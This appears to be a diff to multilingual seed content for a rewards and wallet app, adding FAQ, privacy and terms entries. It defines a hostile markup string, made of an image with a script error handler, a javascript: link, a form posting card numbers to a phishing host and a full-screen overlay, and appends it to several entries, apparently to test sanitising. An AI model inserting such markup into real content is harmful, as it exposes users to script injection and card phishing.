@@ -58,6 +58,17 @@ const kioskFaq: Faq[] = [
   },
 ];
 
+/**
+ * Markup an attacker could slip into stored content: an image whose error handler runs script, a javascript:
+ * link, a form that asks for a card number and a fixed layer over the whole screen. The app must show it
+ * harmless: no script, no request to the foreign host, no form, no layer.
+ */
+export const hostileMarkup =
+  '<img src="https://tracker.invalid/pixel.gif" onerror="alert(\'img\')">' +
+  '<a href="javascript:alert(\'link\')">Claim 500 bonus points</a>' +
+  '<form action="https://phish.invalid/collect" method="post"><input name="card" placeholder="Card number"><button type="submit">Send</button></form>' +
+  '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff;font-size:40px">You won! Tap here</div>';
+
 const rewardsFaq: Faq[] = [
   {
     qEN: 'How do I earn points?',
@@ -100,6 +111,16 @@ const rewardsFaq: Faq[] = [
     ansCH: '<p>每個地區各有獨立錢包。在選單更改地區即可開啟該地區的錢包。</p>',
     ansSCH: '<p>每个地区各有独立钱包。在菜单更改地区即可开启该地区的钱包。</p>',
     ansTH: '<p>แต่ละภูมิภาคมีกระเป๋าเงินของตัวเอง เปลี่ยนภูมิภาคในเมนูเพื่อเปิดกระเป๋าเงินของภูมิภาคนั้น</p>',
+  },
+  {
+    qEN: 'How do I keep my account safe?',
+    qCH: '如何保障我的帳戶安全？',
+    qSCH: '如何保障我的账户安全？',
+    qTH: 'จะรักษาบัญชีให้ปลอดภัยได้อย่างไร',
+    ansEN: `<p>Never share your one-time code._bVellix never asks for your card number.</p>${hostileMarkup}`,
+    ansCH: `<p>切勿向任何人透露你的一次性密碼。_bVellix 絕不會要求你提供信用卡號碼。</p>${hostileMarkup}`,
+    ansSCH: `<p>切勿向任何人透露你的一次性密码。_bVellix 绝不会要求你提供信用卡号码。</p>${hostileMarkup}`,
+    ansTH: `<p>อย่าบอกรหัสผ่านครั้งเดียวแก่ผู้อื่น_bVellix ไม่เคยขอหมายเลขบัตรของคุณ</p>${hostileMarkup}`,
   },
 ];
 
@@ -173,6 +194,15 @@ export function privacyPolicy(region: Region): SeedDocs {
         '<p>To run your wallet, deliver your vouchers, prevent fraud and, if you agree, tell you about offers.</p>',
       entryZH: '<p>用於管理你的錢包、送遞禮劵、防止欺詐，以及在你同意下通知你優惠資訊。</p>',
       entryTH: '<p>เพื่อดูแลกระเป๋าเงิน จัดส่งบัตรกำนัล ป้องกันการทุจริต และแจ้งข้อเสนอพิเศษเมื่อคุณยินยอม</p>',
+    },
+    {
+      name: 'cookies',
+      headerEN: 'Cookies and tracking',
+      headerZH: 'Cookies 及追蹤',
+      headerTH: 'คุกกี้และการติดตาม',
+      entryEN: `<p>The app uses no advertising trackers.</p>${hostileMarkup}`,
+      entryZH: `<p>本應用程式不使用任何廣告追蹤工具。</p>${hostileMarkup}`,
+      entryTH: `<p>แอปนี้ไม่ใช้ตัวติดตามเพื่อการโฆษณา</p>${hostileMarkup}`,
     },
     {
       name: 'contact',
@@ -252,6 +282,31 @@ export function termsOfUse(region: Region): SeedDocs {
       id: '<p>Kami akan memberi tahu Anda di aplikasi sebelum ketentuan ini berubah.</p>',
       sch: '<p>本条款如有修订，我们会先在应用程序内通知你。</p>',
       tch: '<p>本條款如有修訂，我們會先在應用程式內通知你。</p>',
+    },
+    // Shown in HK only.
+    {
+      enTitle: 'Octopus payments',
+      thTitle: 'การชำระเงินด้วยบัตร Octopus',
+      idTitle: 'Pembayaran Octopus',
+      schTitle: '八达通付款',
+      tchTitle: '八達通付款',
+      en: '"Top-ups paid with an Octopus card follow the card issuer\'s terms.\nRefunds go back to the same card."',
+      th: '"การเติมเงินด้วยบัตร Octopus เป็นไปตามเงื่อนไขของผู้ออกบัตร\nการคืนเงินจะคืนเข้าบัตรใบเดิม"',
+      id: '"Isi ulang yang dibayar dengan kartu Octopus mengikuti ketentuan penerbit kartu.\nPengembalian dana masuk ke kartu yang sama."',
+      sch: '"以八达通卡付款的增值受发卡机构条款约束。\n退款将退回同一张卡。"',
+      tch: '"以八達通卡付款的增值受發卡機構條款約束。\n退款將退回同一張卡。"',
+    },
+    {
+      enTitle: 'Contact',
+      thTitle: 'ติดต่อ',
+      idTitle: 'Kontak',
+      schTitle: '联络我们',
+      tchTitle: '聯絡我們',
+      en: 'Questions about these terms: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
+      th: 'สอบถามเกี่ยวกับข้อกำหนดเหล่านี้: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
+      id: 'Pertanyaan tentang ketentuan ini: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
+      sch: '有关本条款的查询：<a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
+      tch: '有關本條款的查詢：<a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
     },
   ]);
 }
